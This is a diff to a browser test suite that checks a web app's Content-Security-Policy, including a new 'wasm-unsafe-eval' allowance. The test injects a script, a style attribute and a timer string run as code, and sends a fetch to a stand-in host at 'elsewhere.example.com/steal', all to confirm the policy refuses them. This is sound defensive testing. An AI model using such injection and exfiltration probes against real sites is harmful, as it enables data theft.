@@ -37,8 +37,9 @@ describe('the page security policy', () => {
     const policy = await watchPolicy(page)
     await page.goto('/')
     const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
-    // the start-up's inline preload step is admitted by its hash, and nothing else inline
-    assert.match(meta ?? '', /script-src 'self'( 'sha256-[^']+')?(;|$)/)
+    // the start-up's inline preload step is admitted by its hash, and nothing else inline; the
+    // scanner's decoder may compile WebAssembly
+    assert.match(meta ?? '', /script-src 'self' 'wasm-unsafe-eval'( 'sha256-[^']+')?(;|$)/)
     assert.match(meta ?? '', /style-src 'self'( 'sha256-[^']+')*(;|$)/)
 
     await signIn(page, COURIER_A.phone, COURIER_A.password)
@@ -53,7 +54,7 @@ describe('the page security policy', () => {
     assert.deepEqual(policy.missing, [], 'every file the app asked for was there (the icon too)')
   })
 
-  journey(app, 'refuses a script and a style attribute slipped into the page, and a request to another host', async (page) => {
+  journey(app, 'refuses a script, a text run as code and a style attribute slipped into the page, and a request to another host', async (page) => {
     const policy = await watchPolicy(page)
     await page.goto('/')
     await page.getByPlaceholder('请填写手机号').waitFor()
@@ -66,10 +67,15 @@ describe('the page security policy', () => {
       document.body.append(box)
       const styled = getComputedStyle(box.firstElementChild as Element).color === 'rgb(1, 2, 3)'
       const sent = await fetch('https://elsewhere.example.com/steal').then(() => true, () => false)
-      return { script: (window as unknown as { __injected?: boolean }).__injected === true, styled, sent }
+      // WebAssembly may be compiled, but a text is still never run as a script (a timer's text
+      // runs later, from the page itself, where the policy applies)
+      ;(window.setTimeout as (code: string, ms: number) => number)('window.__evaluated = true', 0)
+      await new Promise((resolve) => setTimeout(resolve, 100))
+      const evaluated = (window as unknown as { __evaluated?: boolean }).__evaluated === true
+      return { script: (window as unknown as { __injected?: boolean }).__injected === true, styled, sent, evaluated }
     })
-    assert.deepEqual(ran, { script: false, styled: false, sent: false })
+    assert.deepEqual(ran, { script: false, styled: false, sent: false, evaluated: false })
     const refused = (await policy.violations()).map((v) => v.directive).sort()
-    assert.deepEqual(refused, ['connect-src', 'script-src-elem', 'style-src-attr'])
+    assert.deepEqual(refused, ['connect-src', 'script-src', 'script-src-elem', 'style-src-attr'])
   })
 })
